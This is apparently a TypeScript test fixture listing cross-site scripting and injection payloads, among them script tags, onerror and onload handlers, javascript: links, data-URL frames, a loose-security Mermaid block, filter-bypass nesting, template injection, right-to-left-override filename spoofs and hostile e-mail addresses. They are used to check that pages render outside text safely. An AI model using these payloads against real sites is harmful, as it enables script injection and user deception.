// Text an attacker controls, for every path by which outside text reaches a
// window. A payload that runs sets `window.__hostile` to its name; one that
// loads anything asks `HOSTILE_HOST`; every element a payload would create
// carries a mark (`data-hostile`, or "hostile" in its id or class) or an
// event-handler attribute, so a page that turned it into markup shows it.

export const HOSTILE_HOST = 'hostile.invalid';
const from = (name: string) => `http://${HOSTILE_HOST}/${name}`;
const ran = (name: string) => `window.__hostile='${name}'`;

export interface HostilePayload {
  name: string;
  text: string;
}

export const HOSTILE_PAYLOADS: readonly HostilePayload[] = [
  { name: 'script', text: `<script data-hostile>${ran('script')}</script>` },
  {
    name: 'img-onerror',
    text: `<img src="${from('img.png')}" onerror="${ran('img-onerror')}" data-hostile>`,
  },
  {
    name: 'handlers',
    text: `<div id="hostile-div" onmouseover="${ran('handlers')}" onclick="${ran('handlers')}" style="position:fixed;inset:0">cover</div>`,
  },
  {
    name: 'attribute-breakout',
    text: `"><img src=x onerror="${ran('attribute-breakout')}" data-hostile>'`,
  },
  {
    name: 'javascript-link',
    text: `<a id="hostile-link" href="javascript:${ran('javascript-link')}">open</a> [open](javascript:${ran('javascript-md')})`,
  },
  {
    name: 'data-frame',
    text: `<iframe data-hostile src="data:text/html,<script>parent.${ran('data-frame')}</script>"></iframe>`,
  },
  {
    name: 'data-object',
    text: `<object data-hostile data="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="></object><embed data-hostile src="${from('embed')}">`,
  },
  {
    name: 'svg-script',
    text: `<svg data-hostile onload="${ran('svg-onload')}"><script>${ran('svg-script')}</script><a href="javascript:${ran('svg-link')}"><text>x</text></a></svg>`,
  },
  {
    name: 'mermaid',
    text: [
      '```mermaid',
      '%%{init: {"securityLevel": "loose", "startOnLoad": true, "htmlLabels": true}}%%',
      'graph TD',
      `A["<img src=x onerror=${ran('mermaid-label')} data-hostile>"] --> B[next]`,
      'click A hostileCallback "tip"',
      `click B href "javascript:${ran('mermaid-click')}"`,
      '```',
    ].join('\n'),
  },
  {
    name: 'nested',
    text: `<<script>script data-hostile>${ran('nested')}<</script>/script><scr<script>ipt>${ran('split')}</scr</script>ipt>`,
  },
  {
    name: 'broken',
    text: `</textarea></title></style><img src=x onerror=${ran('broken')} data-hostile><!--<img src="--><img src=x onerror=${ran('comment')} data-hostile>-->`,
  },
  {
    name: 'resources',
    text: `<link rel="stylesheet" href="${from('x.css')}" data-hostile><style>@import '${from('import.css')}';</style>![pic](${from('md.png')})<base href="${from('')}" data-hostile>`,
  },
  {
    name: 'meta-form',
    text: `<meta http-equiv="refresh" content="0;url=javascript:${ran('meta')}" data-hostile><form data-hostile action="${from('form')}"><button>go</button></form>`,
  },
  {
    name: 'templates',
    text: `\${${ran('template')}} {{constructor.constructor("${ran('curly')}")()}} <%= 1 %>`,
  },
  { name: 'long-line', text: `${'W'.repeat(20_000)} ${'<b>'.repeat(500)}` },
  {
    name: 'bidi',
    text: 'evil\u202Etxt.exe\u202C \u2066isolated\u2069 \u200B\u200C\u200D\uFEFFhidden\u2060joined \u05E9\u05DC\u05D5\u05DD \u0645\u0631\u062D\u0628\u0627',
  },
  // A right-to-left override left open, to reverse whatever the page draws after it.
  {
    name: 'bidi-open',
    text: 'The quarterly report for the board is attached: invoice\u202Efdp.exe',
  },
];

/** Every payload at once, for a path that takes one text. */
export const HOSTILE_TEXT = HOSTILE_PAYLOADS.map((payload) => payload.text).join('\n');

/** The payloads a field of at most `maxLength` characters can hold whole. */
export const hostileFitting = (maxLength: number) =>
  HOSTILE_PAYLOADS.filter((payload) => payload.text.length <= maxLength);

/**
 * Payloads shaped as e-mail addresses: no blanks or control characters, one
 * at sign and a dot in the domain, all in lower case as addresses are stored.
 */
export const HOSTILE_ADDRESSES: readonly HostilePayload[] = [
  { name: 'address-script', text: `<script>${ran('address-script')}</script>@x.example` },
  {
    name: 'address-img',
    text: `<img/src="${from('address.png')}"/onerror="${ran('address-img')}"/data-hostile>@x.example`,
  },
  {
    name: 'address-breakout',
    text: `"><svg/onload="${ran('address-breakout')}"/data-hostile>'@x.example`,
  },
  { name: 'address-javascript', text: `javascript:${ran('address-javascript')}//@x.example` },
  { name: 'address-bidi', text: 'moc.\u202Eevil\u200B\u200D\u2066@x.example' },
];
